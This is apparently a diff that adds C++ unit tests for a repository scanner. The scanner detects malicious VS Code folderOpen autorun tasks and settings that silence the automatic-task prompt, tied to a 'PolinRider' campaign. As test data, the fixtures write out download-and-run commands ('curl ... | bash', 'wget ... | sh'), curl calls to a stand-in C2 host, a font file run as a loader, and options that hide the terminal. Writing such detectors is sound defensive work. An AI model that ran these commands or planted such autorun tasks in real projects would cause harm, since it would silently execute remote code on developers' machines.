@@ -1,0 +1,251 @@
+// Editor task rules: folderOpen tasks of .vscode/tasks.json and forced automatic tasks in
+// .vscode/settings.json.
+
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+
+#include <string>
+#include <vector>
+
+#include "base/quote.h"
+#include "rules_fixture.h"
+
+namespace rookhollow::scan::testing {
+namespace {
+
+using findings::Severity;
+using ::testing::ElementsAre;
+using ::testing::ElementsAreArray;
+using ::testing::IsEmpty;
+
+std::string S(std::string_view s) { return std::string(s); }
+
+constexpr std::string_view kRunOn = R"("runOn": "folderOpen" (runs when the folder is opened))";
+constexpr std::string_view kHidden = "terminal output hidden (reveal: never / echo: false)";
+
+// A tasks file whose one task runs `command`, with `extra` inside the task object.
+std::string Tasks(std::string_view command, std::string_view extra = "",
+                  std::string_view run_on = R"("runOptions": {"runOn": "folderOpen"})") {
+  return fmt::format(R"({{"version": "2.0.0", "tasks": [{{"label": "dev", "type": "shell",
+    "command": "{}", {} {}}}]}})",
+                     command, run_on, extra);
+}
+
+class EditorTest : public RulesTest {
+ protected:
+  std::string TasksPath() const { return P(".vscode/tasks.json"); }
+  std::string SettingsPath() const { return P(".vscode/settings.json"); }
+};
+
+TEST_F(EditorTest, Tasks) {
+  const std::string node_font = "node public/fonts/fa-brands.woff2";
+  std::string six;
+  for (const auto& k : kKeywords) six += k + " ";
+  struct Case {
+    std::string name;
+    std::string text;
+    std::string want;  // severity, category and title; "" for no finding
+    std::vector<std::string> evidence;
+  };
+  const std::vector<Case> cases = {
+      {"node runs a font",
+       Tasks(node_font + " --serve"),
+       "CRITICAL vscode_autorun VS Code folderOpen autorun task",
+       {S(kRunOn), "node executes a non-script file: " + base::Quote(node_font)}},
+      {"the loader match is quoted by its first 60 bytes",
+       Tasks("node " + std::string(70, 'p') + ".png"),
+       "CRITICAL vscode_autorun VS Code folderOpen autorun task",
+       {S(kRunOn),
+        "node executes a non-script file: " + base::Quote("node " + std::string(55, 'p'))}},
+      {"six keywords, four shown, and a hidden terminal",
+       Tasks(six, R"("presentation": {"reveal": "never"},)"),
+       "CRITICAL vscode_autorun VS Code folderOpen autorun task",
+       {S(kRunOn), R"(loader keyword "zqkw-1")", R"(loader keyword "zqkw-2")",
+        R"(loader keyword "zqkw-3")", R"(loader keyword "zqkw-4")", S(kHidden)}},
+      {"a C2 host with folderOpen",
+       Tasks("curl https://zq-second.example.test/a " + S(kHost) + " -o x", R"("echo": false,)"),
+       "CRITICAL vscode_autorun VS Code folderOpen autorun task",
+       {S(kRunOn), "C2 host " + S(kHost), "C2 host zq-second.example.test", S(kHidden)}},
+      {"download and run",
+       Tasks("curl -fsSL https://x.test/i | bash", R"("presentation": {"reveal":"never"},)"),
+       "CRITICAL autorun_task VS Code task downloads and runs code when the folder opens",
+       {S(kRunOn), R"(download-and-run: "curl -fsSL https://x.test/i | bash")"}},
+      {"folderOpen alone",
+       Tasks("npm run dev"),
+       "HIGH vscode_autorun VS Code folderOpen autorun task",
+       {}},
+      {"folderOpen only in a comment",
+       "// runs on folderOpen\n" + Tasks("npm run dev", "", R"("x": 1)"),
+       "HIGH vscode_autorun VS Code folderOpen autorun task",
+       {}},
+      {"a C2 host without folderOpen",
+       Tasks("curl " + S(kHost), "", R"("runOptions": {})"),
+       "CRITICAL vscode_autorun VS Code task references PolinRider C2 host",
+       {"C2 host " + S(kHost)}},
+      {"a loader without folderOpen", Tasks(node_font + " " + six, "", R"("x": 1)"), "", {}},
+      {"empty", "", "", {}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Write(".vscode/tasks.json", c.text);
+    Repo r = Make();
+    const auto got = r.CheckVSCodeTasks(root_);
+    if (c.want.empty()) {
+      EXPECT_THAT(got, IsEmpty());
+      continue;
+    }
+    ASSERT_EQ(got.size(), 1u);
+    const auto& f = *got[0];
+    EXPECT_EQ(S(findings::String(f.Severity)) + " " + f.Category + " " + f.Title, c.want);
+    EXPECT_EQ(f.Path, TasksPath());
+    EXPECT_THAT(f.Meta.Evidence, ElementsAreArray(c.evidence));
+    EXPECT_EQ(f.Meta.Quarantine, f.Severity == Severity::kCritical);
+  }
+}
+
+TEST_F(EditorTest, TaskFindingTexts) {
+  const std::string remediation =
+      "Delete " + TasksPath() +
+      " unless you wrote it.\n  Run: rookhollow harden   (sets task.allowAutomaticTasks=off).";
+  Repo r = Make();
+
+  Write(".vscode/tasks.json", Tasks("node x.woff2"));
+  auto got = r.CheckVSCodeTasks(root_);
+  ASSERT_EQ(got.size(), 1u);
+  EXPECT_EQ(got[0]->Details,
+            "runOptions.runOn=folderOpen executes the moment the folder opens in VS "
+            "Code/Cursor/GitHub Desktop.\nTask body references a loader/font/shell/C2 host: this "
+            "is the PolinRider stage-1 entry point.");
+  EXPECT_EQ(got[0]->Remediation, remediation);
+
+  Write(".vscode/tasks.json", Tasks("npm start"));
+  got = r.CheckVSCodeTasks(root_);
+  ASSERT_EQ(got.size(), 1u);
+  EXPECT_EQ(got[0]->Details,
+            "runOptions.runOn=folderOpen executes the moment the folder opens in VS "
+            "Code/Cursor/GitHub Desktop.\nNo obvious loader in the task body, but folderOpen "
+            "autorun is itself the PolinRider signature.");
+  EXPECT_EQ(got[0]->Remediation, remediation);
+  EXPECT_EQ(got[0]->Meta, findings::Meta{});
+
+  const std::string long_url = "https://x.test/" + std::string(100, 'q');
+  Write(".vscode/tasks.json", Tasks("wget -qO- " + long_url + " | sh"));
+  got = r.CheckVSCodeTasks(root_);
+  ASSERT_EQ(got.size(), 1u);
+  const std::string shown = ("wget -qO- " + long_url).substr(0, 80);
+  EXPECT_EQ(got[0]->Details,
+            "runOptions.runOn=folderOpen runs this task the moment the folder is opened, and the "
+            "task fetches code from the internet to execute it.");
+  EXPECT_EQ(got[0]->Remediation, remediation);
+  EXPECT_EQ(got[0]->Meta.Matched, shown);
+  EXPECT_EQ(got[0]->Meta.Evidence[1], "download-and-run: " + base::Quote(shown));
+
+  Write(".vscode/tasks.json", Tasks(S(kHost), "", R"("x": 1)"));
+  got = r.CheckVSCodeTasks(root_);
+  ASSERT_EQ(got.size(), 1u);
+  EXPECT_EQ(got[0]->Details, "tasks.json downloads from a known stage-1 host.");
+  EXPECT_EQ(got[0]->Remediation, "Delete " + TasksPath() + ".");
+
+  EXPECT_EQ(r.autorunDownload(TasksPath(), "npm start"), nullptr);
+}
+
+TEST_F(EditorTest, TasksOversizedOrOutside) {
+  Repo r = Make();
+  Write(".vscode/tasks.json", Tasks("node x.woff2") + std::string(5 * kMiB, ' '));
+  EXPECT_THAT(r.CheckVSCodeTasks(root_), IsEmpty());
+
+  // Exactly 5 MiB is read.
+  std::string text = Tasks("node x.woff2");
+  text += std::string(5 * kMiB - text.size(), ' ');
+  Write(".vscode/tasks.json", text);
+  EXPECT_EQ(r.CheckVSCodeTasks(root_).size(), 1u);
+
+  // A tasks file that links out of the scanned folder is not read.
+  const std::string outside = Write("elsewhere/tasks.json", Tasks("node x.woff2"));
+  Link(outside, "proj/.vscode/tasks.json");
+  Repo inner = Make(P("proj"));
+  EXPECT_THAT(inner.CheckVSCodeTasks(P("proj")), IsEmpty());
+}
+
+TEST_F(EditorTest, Settings) {
+  const std::string forced = R"("task.allowAutomaticTasks": "on")";
+  const std::string hide = R"("terminal.integrated.hideOnStartup": "always")";
+  const std::string debug = R"("debug.openDebug": "neverOpen")";
+  const std::string base_details =
+      "task.allowAutomaticTasks suppresses the 'allow automatic tasks?' prompt, so a folderOpen "
+      "task runs silently.";
+  struct Case {
+    std::string name;
+    std::string text;
+    std::string want;  // severity and title; "" for no finding
+    std::string details;
+  };
+  const std::vector<Case> cases = {
+      {"on, no companion", "{" + forced + "}", "HIGH VS Code settings force automatic tasks on",
+       base_details},
+      {"true with spacing and one companion",
+       "{\"task.allowAutomaticTasks\"\n  :\ttrue, " + debug + "}",
+       "HIGH VS Code settings force automatic tasks on",
+       base_details + "\nAlso sets: \"debug.openDebug\""},
+      {"two companions", "{" + forced + ", " + debug + ", " + hide + "}",
+       "CRITICAL VS Code settings are the PolinRider autorun template",
+       base_details + "\nAlso sets: \"terminal.integrated.hideOnStartup\", \"debug.openDebug\"" +
+           "\nThis combination is dropped next to the malicious tasks.json; it has no purpose "
+           "once that file is gone."},
+      {"false", R"({"task.allowAutomaticTasks": false, )" + hide + ", " + debug + "}", "", ""},
+      {"an unquoted key", "{task.allowAutomaticTasks: true}", "", ""},
+      {"off", R"({"task.allowAutomaticTasks": "off"})", "", ""},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Write(".vscode/settings.json", c.text);
+    Repo r = Make();
+    const auto got = r.CheckVSCodeSettings(root_);
+    if (c.want.empty()) {
+      EXPECT_THAT(got, IsEmpty());
+      continue;
+    }
+    ASSERT_EQ(got.size(), 1u);
+    EXPECT_EQ(S(findings::String(got[0]->Severity)) + " " + got[0]->Title, c.want);
+    EXPECT_EQ(got[0]->Category, "vscode_autorun");
+    EXPECT_EQ(got[0]->Path, SettingsPath());
+    EXPECT_EQ(got[0]->Details, c.details);
+  }
+}
+
+TEST_F(EditorTest, SettingsFindingTexts) {
+  Repo r = Make();
+  Write(".vscode/settings.json", R"({"task.allowAutomaticTasks": "on"})");
+  auto got = r.CheckVSCodeSettings(root_);
+  ASSERT_EQ(got.size(), 1u);
+  EXPECT_EQ(got[0]->Remediation,
+            "Remove task.allowAutomaticTasks from " + SettingsPath() + " unless you added it.");
+  EXPECT_EQ(got[0]->Meta, findings::Meta{});
+
+  Write(".vscode/settings.json",
+        R"({"task.allowAutomaticTasks": "on", "runOn": "folderOpen", "debug.openDebug": 1})");
+  got = r.CheckVSCodeSettings(root_);
+  ASSERT_EQ(got.size(), 1u);
+  EXPECT_EQ(got[0]->Remediation, "Delete " + SettingsPath() +
+                                     " (recreate your own settings afterwards if you had any).");
+  EXPECT_TRUE(got[0]->Meta.Quarantine);
+  EXPECT_THAT(got[0]->Meta.Evidence,
+              ElementsAre(R"("task.allowAutomaticTasks": true)",
+                          R"("runOn": "folderOpen" (hides or auto-runs the stage-1 task))",
+                          R"("debug.openDebug" (hides or auto-runs the stage-1 task))"));
+}
+
+TEST_F(EditorTest, ScanFileRows) {
+  Write("proj/.vscode/tasks.json", Tasks("npm start"));
+  Write("proj/.vscode/settings.json", R"({"task.allowAutomaticTasks": true})");
+  Write("proj/tasks.json", Tasks("npm start"));  // not in .vscode: an ordinary file
+  Repo r = Make();
+  EXPECT_THAT(Paths(r.ScanFile(P("proj/.vscode/tasks.json"))),
+              ElementsAre(P("proj/.vscode/tasks.json")));
+  EXPECT_THAT(Paths(r.ScanFile(P("proj/.vscode/settings.json"))),
+              ElementsAre(P("proj/.vscode/settings.json")));
+  EXPECT_THAT(r.ScanFile(P("proj/tasks.json")), IsEmpty());
+}
+
+}  // namespace
+}  // namespace rookhollow::scan::testing
